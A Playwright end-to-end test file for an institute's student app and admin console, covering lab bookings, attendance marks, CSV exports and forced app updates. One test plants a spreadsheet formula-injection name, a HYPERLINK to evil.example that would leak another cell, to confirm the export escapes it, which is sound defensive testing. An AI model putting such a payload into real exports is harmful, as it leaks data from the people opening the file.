import fs from 'node:fs';
import type { APIRequestContext, Page } from '@playwright/test';
import { parseCsv as readCsv } from '../../server/src/tools/csv';
import { DEMO_PASSWORD, openApp, openSignedIn, top } from '../../app/e2e/support/fixtures';
import { ADMIN_EMAIL, expect, openConsole, openMenu, test } from './support/console';
import { kolkataDay, openFeature } from '../../app/e2e/support/student_more';
import { messageBar, openAttendanceSheet, studentCard } from '../../app/e2e/support/staff_portal';

async function adminToken(request: APIRequestContext, origin: string): Promise<string> {
  const res = await request.post(`${origin}/api/admin/login.php`, { data: { email: ADMIN_EMAIL, password: DEMO_PASSWORD } });
  return ((await res.json()) as { token: string }).token;
}

/** The student's lab screen on the ribbon's fourth day, with the answer the screen read. */
async function openLabDay(page: Page, day: string) {
  const screen = await openFeature(page, 'Book Practical Slot');
  const loaded = page.waitForResponse((r) => r.url().includes(`practical_booking.php?date=${day}`));
  await screen.getByRole('group', { name: 'Next seven days' }).getByRole('button').nth(3).click();
  return { screen, answer: (await (await loaded).json()) as { systems: { name: string; slots: { time: string; status: string }[] }[] } };
}

/** "id,student_name,..." lines of a CSV export into records (no field here holds a comma). */
/** An exported CSV as records keyed by its header, read by the server's own CSV reader. */
function parseCsv(text: string): Record<string, string>[] {
  const [head, ...records] = readCsv(text).map((r) => r.fields);
  return records.map((fields) => Object.fromEntries(fields.map((v, i) => [head![i], v])));
}

test.describe('console beside the phone: lab, releases, reports', () => {
  test('lab requests decided in the console: approved reads MINE · APPROVED, a rejection shows its reason and a notice until dismissed', async ({
    page,
    browser,
    baseURL,
  }) => {
    const day = kolkataDay(3);
    const { screen } = await openLabDay(page, day);
    const bench = screen.getByRole('group', { name: 'Embedded Bench 01' });
    for (const time of ['09:00 - 11:00', '14:00 - 16:00']) {
      await bench.getByRole('button', { name: time }).click();
      await page.getByRole('dialog').getByRole('button', { name: 'BOOK NOW' }).click();
      await expect(bench.getByText(`${time} (MINE)`)).toBeVisible();
    }

    const office = await openConsole(browser, baseURL!);
    await openMenu(office, 'Lab day');
    await office.getByLabel('Day').fill(day);
    const system = office.getByRole('group', { name: 'Embedded Bench 01' });
    const morning = system.locator('[data-slot="09:00 - 11:00"]');
    const afternoon = system.locator('[data-slot="14:00 - 16:00"]');
    await expect(morning).toContainText('Aarav Sharma · BRM2026-0147 · ');
    await expect(morning).toContainText('Requested');
    await morning.getByRole('button', { name: 'Approve' }).click();
    await expect(office.getByText('Booking approved.')).toBeVisible();
    await expect(morning).toContainText('Approved');
    await afternoon.getByRole('button', { name: 'Reject' }).click();
    const reasonBox = office.getByRole('dialog', { name: 'Reject this booking' });
    await expect(reasonBox.getByRole('button', { name: 'Reject booking' })).toBeDisabled();
    await reasonBox.getByLabel('Reason (the student reads it)').fill('Bench under repair');
    await reasonBox.getByRole('button', { name: 'Reject booking' }).click();
    await expect(office.getByText('Booking rejected; the slot is free again.')).toBeVisible();
    await expect(afternoon).toContainText('Free');

    // The bookings list of the day holds both decisions, and its Export every row of them.
    await openMenu(office, 'Lab bookings');
    await office.goto(`${baseURL}/admin/#/lab_bookings?filter=${encodeURIComponent(JSON.stringify({ booking_date: day }))}`);
    await expect(office.getByRole('textbox', { name: 'Day' })).toHaveValue(day);
    await expect(office.getByRole('row').filter({ hasText: 'Bench under repair' })).toContainText('Rejected');
    await expect(office.getByRole('row').filter({ hasText: '09:00 - 11:00' })).toContainText('Approved');
    const download = office.waitForEvent('download');
    await office.getByRole('button', { name: 'Export', exact: true }).click();
    const exported = parseCsv(fs.readFileSync((await (await download).path())!, 'utf8'));
    expect(new Set(exported.map((r) => r.booking_date))).toEqual(new Set([day]));
    expect(exported.map((r) => [r.slot_time, r.status, r.remarks])).toEqual(
      expect.arrayContaining([
        ['09:00 - 11:00', 'Approved', ''],
        ['14:00 - 16:00', 'Rejected', 'Bench under repair'],
      ]),
    );

    // Another day and back: the screen reads the fourth day afresh.
    const tiles = screen.getByRole('group', { name: 'Next seven days' }).getByRole('button');
    await tiles.nth(0).click();
    const reloaded = page.waitForResponse((r) => r.url().includes(`practical_booking.php?date=${day}`));
    await tiles.nth(3).click();
    const answer = (await (await reloaded).json()) as { systems: { name: string; slots: { time: string; status: string }[] }[] };
    const slots = answer.systems.find((s) => s.name === 'Embedded Bench 01')!.slots;
    expect(slots.find((s) => s.time === '09:00 - 11:00')!.status).toBe('approved');
    const benchNow = screen.getByRole('group', { name: 'Embedded Bench 01' });
    await expect(benchNow.getByText('09:00 - 11:00 (MINE · APPROVED)')).toBeVisible();
    await expect(benchNow.locator('[data-slot-state="mineApproved"]')).toHaveCSS('color', 'rgb(40, 167, 69)');
    await expect(benchNow.getByText('14:00 - 16:00 (MINE · REJECTED)')).toBeVisible();
    await expect(benchNow.getByText('Reason: Bench under repair')).toBeVisible();
    await benchNow.getByRole('button', { name: 'Dismiss the rejection of 14:00 - 16:00' }).click();
    await expect(benchNow.getByRole('button', { name: '14:00 - 16:00' })).toBeVisible();

    // Both decisions reached the notice board.
    await page.goBack();
    await top(page)
      .getByRole('button', { name: /^Notices/ })
      .click();
    await expect(
      top(page).getByText(`Your lab booking of Embedded Bench 01 at 14:00 - 16:00 on ${day} was rejected: Bench under repair`),
    ).toBeVisible();
    await expect(top(page).getByText(`Your lab booking of Embedded Bench 01 at 09:00 - 11:00 on ${day} is approved.`)).toBeVisible();
  });

  test('a mark corrected on the console’s attendance sheet shows on the student’s phone, and the sessions export counts it', async ({
    page,
    browser,
    baseURL,
  }) => {
    // Not the session the report test below marks on the phone: each counts its own changes.
    const SESSION = 'ARM Cortex-M Architecture';
    const office = await openConsole(browser, baseURL!);
    await openMenu(office, 'Class sessions');
    await office.getByPlaceholder('Topic').fill(SESSION);
    await expect(office.getByRole('row')).toHaveCount(2);
    await office.getByRole('row').filter({ hasText: SESSION }).click();
    const sheet = office.getByRole('table', { name: 'Attendance sheet' });
    const aarav = sheet.getByRole('row', { name: 'Aarav Sharma' });
    await aarav.getByRole('radio', { name: 'Absent' }).check();
    await aarav.getByLabel('Remarks for Aarav Sharma').fill('Left at the break');
    await office.getByRole('button', { name: 'Save', exact: true }).click();
    await expect(office.getByText(/^Attendance saved for \d+ students?\.$/)).toBeVisible();

    await office.goBack();
    await expect(office.getByRole('row')).toHaveCount(2);
    const download = office.waitForEvent('download');
    await office.getByRole('button', { name: 'Export', exact: true }).click();
    const [row, ...more] = parseCsv(fs.readFileSync((await (await download).path())!, 'utf8'));
    expect(more).toEqual([]);
    expect(row).toMatchObject({ topic: SESSION, batch_name: 'ESI-2026-A' });
    expect(Number(row!.marked)).toBeGreaterThan(0);

    const screen = await openFeature(page, 'Attendance Status');
    const log = screen
      .locator('div')
      .filter({ has: page.getByText(SESSION, { exact: true }) })
      .filter({ has: page.getByTestId('status-dot') })
      .last();
    await expect(log).toContainText('ABSENT');
  });

  test('the attendance report exports a CSV whose rows follow what staff marked on the phone', async ({
    page,
    browser,
    baseURL,
    request,
  }) => {
    const token = await adminToken(request, baseURL!);
    const names = ['Aarav Sharma', 'Ananya Iyer', 'Meera Nair'];
    const before = async () => {
      const res = await request.get(`${baseURL}/api/admin/report_attendance?range=${encodeURIComponent('[0,999]')}`, {
        headers: { authorization: `Bearer ${token}` },
      });
      return (await res.json()) as { student_name: string; present: number; late: number; absent: number }[];
    };
    const start = await before();

    // A past session seeded Present, Present and Late for these three; each mark changes.
    await openSignedIn(page, 'staff');
    await openAttendanceSheet(page, 'ESI-2026-A', /Interrupts and NVIC/);
    for (const [name, mark] of [
      ['Aarav Sharma', 'Absent'],
      ['Ananya Iyer', 'Late'],
      ['Meera Nair', 'Present'],
    ] as const) {
      await studentCard(page, name).getByRole('radio', { name: mark }).check();
    }
    await top(page).getByRole('button', { name: 'SAVE BATCH ATTENDANCE' }).click();
    await expect(messageBar(page)).toContainText('Attendance saved');

    const office = await openConsole(browser, baseURL!);
    await openMenu(office, 'Reports');
    await expect(office.getByRole('tab', { name: 'Attendance by student', selected: true })).toBeVisible();
    await expect(office.getByRole('row').filter({ hasText: 'Aarav Sharma' })).toBeVisible();
    const download = office.waitForEvent('download');
    await office.getByRole('button', { name: 'Export', exact: true }).click();
    const rows = parseCsv(fs.readFileSync((await (await download).path())!, 'utf8'));

    const was = (name: string) => start.find((r) => r.student_name === name)!;
    const now = (name: string) => rows.find((r) => r.student_name === name)!;
    for (const name of names) expect(now(name), name).toBeTruthy();
    expect([Number(now('Aarav Sharma').present), Number(now('Aarav Sharma').absent)]).toEqual([
      was('Aarav Sharma').present - 1,
      was('Aarav Sharma').absent + 1,
    ]);
    expect([Number(now('Ananya Iyer').present), Number(now('Ananya Iyer').late)]).toEqual([
      was('Ananya Iyer').present - 1,
      was('Ananya Iyer').late + 1,
    ]);
    expect([Number(now('Meera Nair').present), Number(now('Meera Nair').late)]).toEqual([
      was('Meera Nair').present + 1,
      was('Meera Nair').late - 1,
    ]);

    // The register holds each mark of the session as staff set it.
    const register = office.waitForEvent('download');
    await office.getByRole('button', { name: 'Export every mark' }).click();
    const marks = parseCsv(fs.readFileSync((await (await register).path())!, 'utf8')).filter((r) =>
      r.topic?.includes('Interrupts and NVIC'),
    );
    expect(Object.fromEntries(names.map((name) => [name, marks.find((r) => r.student_name === name)?.status]))).toEqual({
      'Aarav Sharma': 'Absent',
      'Ananya Iyer': 'Late',
      'Meera Nair': 'Present',
    });
  });

  test('a name typed as a formula on the phone reaches the Students export as text', async ({ page, browser, baseURL }) => {
    const name = '=HYPERLINK("http://evil.example/x?"&C2,"Open")';
    const email = `formula.${Date.now()}@orvi.test`;
    await openApp(page);
    await top(page).getByText('STUDENT PORTAL', { exact: true }).click();
    await top(page).getByRole('button', { name: 'New Registration' }).click();
    await top(page).getByLabel('FULL NAME').fill(name);
    await top(page).getByLabel('REGISTRATION EMAIL').fill(email);
    await top(page).getByLabel('CREATE PASSWORD').fill('secret1');
    await top(page).getByLabel('CONFIRM PASSWORD').fill('secret1');
    await top(page).getByRole('button', { name: 'REGISTER NOW' }).click();
    await expect(top(page).getByRole('button', { name: /SECURE LOGIN/ })).toBeVisible();

    const office = await openConsole(browser, baseURL!);
    await openMenu(office, 'Students');
    await expect(office.getByRole('row').filter({ hasText: email })).toBeVisible();
    const download = office.waitForEvent('download');
    await office.getByRole('button', { name: 'Export' }).click();
    const rows = parseCsv(fs.readFileSync((await (await download).path())!, 'utf8'));
    expect(rows.find((r) => r.email === email)?.full_name).toBe(`'${name}`);
  });

  test('the home counts of pending leave and open tickets open their lists', async ({ browser, baseURL }) => {
    const office = await openConsole(browser, baseURL!);
    const leaveTile = office.getByRole('link', { name: /^Pending leave applications: \d+$/ });
    const pending = Number((await leaveTile.getAttribute('aria-label'))!.split(': ')[1]);
    await leaveTile.click();
    await expect(office.getByRole('row')).toHaveCount(pending + 1);
    await office.goBack();
    await office.getByRole('link', { name: /^Open tickets: \d+$/ }).click();
    await expect(office.getByRole('columnheader', { name: 'Subject' })).toBeVisible();
  });

  // Last in the file: its server is shared by the file's tests, and a forced update stops every phone.
  test('a forced newer release set in the console stops the phone at the update dialog', async ({ page, browser, baseURL, request }) => {
    const office = await openConsole(browser, baseURL!);
    await openMenu(office, 'Releases');
    await office.getByLabel('Latest version code').fill('4');
    await office.getByLabel('Force update').check();
    await office.getByLabel('Release notes').fill('Lab approvals arrive faster.');
    await office.getByRole('button', { name: 'Save' }).click();
    await expect(office.getByText('Element updated')).toBeVisible();
    try {
      await page.clock.install();
      await page.goto('/');
      const dialog = page.getByRole('dialog');
      await expect(dialog.getByText('Update Required')).toBeVisible();
      await expect(dialog).toContainText('Lab approvals arrive faster.');
      await page.clock.runFor(10_000);
      await expect(dialog.getByRole('button', { name: 'UPDATE NOW' })).toBeVisible();
    } finally {
      const token = await adminToken(request, baseURL!);
      await request.put(`${baseURL}/api/admin/settings/release`, {
        headers: { authorization: `Bearer ${token}` },
        data: { latest_version_code: 3, force_update: false, download_url: null, release_notes: null },
      });
    }
  });
});
